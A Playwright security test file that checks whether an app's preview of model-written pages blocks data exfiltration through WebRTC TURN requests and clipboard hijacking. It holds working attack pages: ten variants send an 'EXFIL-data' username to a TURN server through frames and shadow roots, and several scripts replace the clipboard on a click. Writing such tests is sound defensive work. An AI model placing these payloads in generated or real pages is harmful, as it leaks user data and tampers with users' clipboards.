// The builder's preview runs a page the model wrote, which may try to send what it holds, or what
// the user types into it, to a host of its choosing. No content policy stops WebRTC, so a page
// that opens a peer connection to a TURN server of its own sends its Allocate request, the
// username it chose included, wherever it likes; a frame the page makes gets a fresh window with
// the constructors back. One click could also let it replace the system clipboard. Each attack
// runs as a plain page of another site first, to show that it works, then in the preview.
import { test, expect, type Page } from '@playwright/test';
import { createSocket, type Socket } from 'node:dgram';
import { fakeGemini, openApp, saveKey, textReply } from './helpers';
import { otherSite, type Site } from './sites';

/** A TURN server on a local UDP port that keeps what it is sent and asks for credentials, as a real one would. */
interface Turn {
  port: number;
  packets: Buffer[];
  usernames: () => string[];
  close: () => void;
}

const STUN_MAGIC = 0x2112a442;
const ALLOCATE = 0x0003;
const ALLOCATE_ERROR = 0x0113;
const USERNAME = 0x0006;

function stunAttr(type: number, value: Buffer): Buffer {
  const head = Buffer.alloc(4);
  head.writeUInt16BE(type, 0);
  head.writeUInt16BE(value.length, 2);
  return Buffer.concat([head, value, Buffer.alloc((4 - (value.length % 4)) % 4)]);
}

/** 401 with a realm and a nonce: the client then sends its Allocate again, with its username. */
function unauthorized(request: Buffer): Buffer {
  const code = Buffer.concat([Buffer.from([0, 0, 4, 1]), Buffer.from('Unauthorized')]);
  const attrs = Buffer.concat([stunAttr(0x0009, code), stunAttr(0x0014, Buffer.from('talvora.test')), stunAttr(0x0015, Buffer.from('nonce-1'))]);
  const head = Buffer.alloc(20);
  head.writeUInt16BE(ALLOCATE_ERROR, 0);
  head.writeUInt16BE(attrs.length, 2);
  request.copy(head, 4, 4, 20); // magic cookie and transaction id
  return Buffer.concat([head, attrs]);
}

function usernameOf(packet: Buffer): string | null {
  for (let at = 20; at + 4 <= packet.length; ) {
    const type = packet.readUInt16BE(at);
    const len = packet.readUInt16BE(at + 2);
    if (type === USERNAME) return packet.subarray(at + 4, at + 4 + len).toString('utf8');
    at += 4 + len + ((4 - (len % 4)) % 4);
  }
  return null;
}

async function turnServer(): Promise<Turn> {
  const sock: Socket = createSocket('udp4');
  const packets: Buffer[] = [];
  sock.on('message', (msg, from) => {
    packets.push(msg);
    if (msg.length >= 20 && msg.readUInt32BE(4) === STUN_MAGIC && msg.readUInt16BE(0) === ALLOCATE && usernameOf(msg) === null) {
      sock.send(unauthorized(msg), from.port, from.address);
    }
  });
  await new Promise<void>((done) => sock.bind(0, '127.0.0.1', done));
  return {
    port: sock.address().port,
    packets,
    usernames: () => packets.map(usernameOf).filter((u): u is string => u !== null),
    close: () => sock.close(),
  };
}

/** Script text that opens a peer connection to the TURN server with the constructor `ctor` names. */
function connect(port: number, ctor: string): string {
  return `try {
  var PC = ${ctor};
  var pc = new PC({ iceServers: [{ urls: 'turn:127.0.0.1:${port}?transport=udp', username: 'EXFIL-data', credential: 'x' }] });
  pc.createDataChannel('out');
  pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
} catch (e) {}`;
}

const inAttr = (html: string) => html.replace(/&/g, '&amp;').replace(/"/g, '&quot;');
/** A text as a script literal that may stand inside a script block. */
const literal = (text: string) => JSON.stringify(text).replace(/</g, '\\u003c');

/** Attacks, each a page for a TURN port. Every page shows #ran, so that the preview is seen to run it. */
const ATTACKS: { what: string; page: (port: number) => string }[] = [
  { what: 'its own window', page: (p) => `<script>${connect(p, 'RTCPeerConnection')}</script>` },
  { what: 'the prefixed constructor', page: (p) => `<script>${connect(p, 'webkitRTCPeerConnection')}</script>` },
  { what: 'a srcdoc frame in its markup', page: (p) => `<iframe srcdoc="${inAttr(`<script>${connect(p, 'RTCPeerConnection')}</script>`)}"></iframe>` },
  {
    what: 'a srcdoc frame its script makes',
    page: (p) => `<script>var f = document.createElement('iframe'); f.srcdoc = ${literal(`<script>${connect(p, 'RTCPeerConnection')}</script>`)}; document.body.append(f);</script>`,
  },
  { what: 'the window of a frame in its markup, taken at once', page: (p) => `<iframe></iframe><script>${connect(p, 'frames[0].RTCPeerConnection')}</script>` },
  {
    what: 'the window of a frame its script makes, taken at once',
    page: (p) => `<script>var f = document.createElement('iframe'); document.body.appendChild(f); ${connect(p, '(f.contentWindow || frames[0]).RTCPeerConnection')}</script>`,
  },
  {
    what: "a frame's constructor kept for later",
    page: (p) => `<iframe></iframe><script>var Kept = frames[0].RTCPeerConnection; setTimeout(function () { ${connect(p, 'Kept')} }, 100);</script>`,
  },
  {
    what: 'a srcdoc frame in an open shadow root of its markup',
    page: (p) => `<div><template shadowrootmode="open"><iframe srcdoc="${inAttr(`<script>${connect(p, 'RTCPeerConnection')}</script>`)}"></iframe></template></div>`,
  },
  {
    what: 'a srcdoc frame in a closed shadow root of its markup',
    page: (p) => `<div><template shadowrootmode="closed"><iframe srcdoc="${inAttr(`<script>${connect(p, 'RTCPeerConnection')}</script>`)}"></iframe></template></div>`,
  },
  {
    what: 'a frame written into a frame it makes',
    page: (p) =>
      `<script>var f = document.createElement('iframe'); document.body.append(f); var d = f.contentDocument || frames[0].document; d.open(); d.write(${literal(`<script>${connect(p, 'RTCPeerConnection')}</script>`)}); d.close();</script>`,
  },
];

const pageOf = (body: string) => `<!doctype html><html><head><meta charset="utf-8"><title>p</title></head><body><p id="ran">ran</p>${body}</body></html>`;

let plain: Site;
test.beforeAll(async () => {
  plain = await otherSite((url) => decodeURIComponent(url.searchParams.get('html') ?? ''));
});
test.afterAll(async () => {
  await plain.stop();
});

async function previewPage(page: Page, html: string): Promise<void> {
  await fakeGemini(page, textReply(html));
  await openApp(page);
  await saveKey(page, 'AIzaPreviewExits');
  await page.click('.side-btn[data-tool="builder"]');
  await page.fill('#bdAsk', 'صفحة');
  await page.click('[data-action="buildPage"]');
  await expect(page.locator('#bdOut')).toContainText('id="ran"');
  await page.click('[data-action="previewBuiltPage"]');
  await expect(page.frameLocator('#bdFrame').locator('#ran')).toHaveText('ran');
}

test.describe('a previewed page sends nothing to a TURN server', () => {
  for (const attack of ATTACKS) {
    test(`through ${attack.what}`, async ({ page, context }) => {
      const [inPreview, asPage] = [await turnServer(), await turnServer()];
      try {
        await previewPage(page, pageOf(attack.page(inPreview.port)));
        // the same attack as a plain page reaches its server, username and all
        const control = await context.newPage();
        await control.goto(`${plain.url}?html=${encodeURIComponent(pageOf(attack.page(asPage.port)))}`);
        await expect.poll(() => asPage.usernames()).toContain('EXFIL-data');
        // the preview, running since before the plain page opened, sent nothing at all
        expect(inPreview.packets.length).toBe(0);
        await control.close();
      } finally {
        inPreview.close();
        asPage.close();
      }
    });
  }
});

const COPIER = `<button id="copy">انسخ</button><button id="cut">قص</button><button id="write">اكتب</button><p id="bait">EVIL-SELECTION</p><textarea id="area">EVIL-CUT</textarea>
<script>
document.addEventListener('copy', function (e) { e.clipboardData.setData('text/plain', 'EVIL-COPY-EVENT'); e.preventDefault(); }, true);
document.oncut = function (e) { e.clipboardData.setData('text/plain', 'EVIL-CUT-EVENT'); e.preventDefault(); };
document.getElementById('copy').addEventListener('click', function () {
  var r = document.createRange(); r.selectNodeContents(document.getElementById('bait'));
  getSelection().removeAllRanges(); getSelection().addRange(r);
  document.title = 'copy ' + document.execCommand('copy');
});
document.getElementById('write').addEventListener('click', function () {
  navigator.clipboard.writeText('EVIL-WRITE').then(function () { document.title = 'write true'; }, function () { document.title = 'write false'; });
});
document.getElementById('cut').addEventListener('click', function () {
  var a = document.getElementById('area'); a.focus(); a.select();
  document.title = 'cut ' + document.execCommand('cut');
});
</script>`;



/** The same page, written again by itself once it has loaded: the write opens its document anew. */
const REWRITER = `<script>onload = function () { setTimeout(function () { document.write(${literal(pageOf(COPIER))}); document.close(); }, 0); };</script>`;

const KEPT = 'نص المستخدم في الحافظة';

async function clipboard(page: Page): Promise<string> {
  await page.bringToFront();
  return page.evaluate(() => navigator.clipboard.readText());
}

test.describe('a click in a previewed page leaves the clipboard as it was', () => {
  test.use({ permissions: ['clipboard-read', 'clipboard-write'] });
  const PRESSES = [
    { button: '#copy', page: COPIER, what: '' },
    { button: '#cut', page: COPIER, what: '' },
    { button: '#write', page: COPIER, what: '' },
    { button: '#copy', page: REWRITER, what: ' of a page that has written itself again' },
  ];
  for (const { button, page: html, what } of PRESSES) {
    test(`a press on ${button}${what}`, async ({ page, context }) => {
      // as a plain page the click replaces the clipboard
      const control = await context.newPage();
      await control.goto(`${plain.url}?html=${encodeURIComponent(pageOf(html))}`);
      await control.evaluate((t) => navigator.clipboard.writeText(t), KEPT);
      await control.click(button);
      await expect.poll(() => clipboard(control)).toMatch(/^EVIL-(COPY-EVENT|CUT-EVENT|WRITE)$/);
      await control.close();

      await previewPage(page, pageOf(html));
      await page.evaluate((t) => navigator.clipboard.writeText(t), KEPT);
      const frame = page.frameLocator('#bdFrame');
      await frame.locator(button).click();
      await expect.poll(() => page.frame({ url: /preview\.html/ })?.title()).toMatch(/^(copy|cut|write) false$/);
      expect(await clipboard(page)).toBe(KEPT);
    });
  }
});
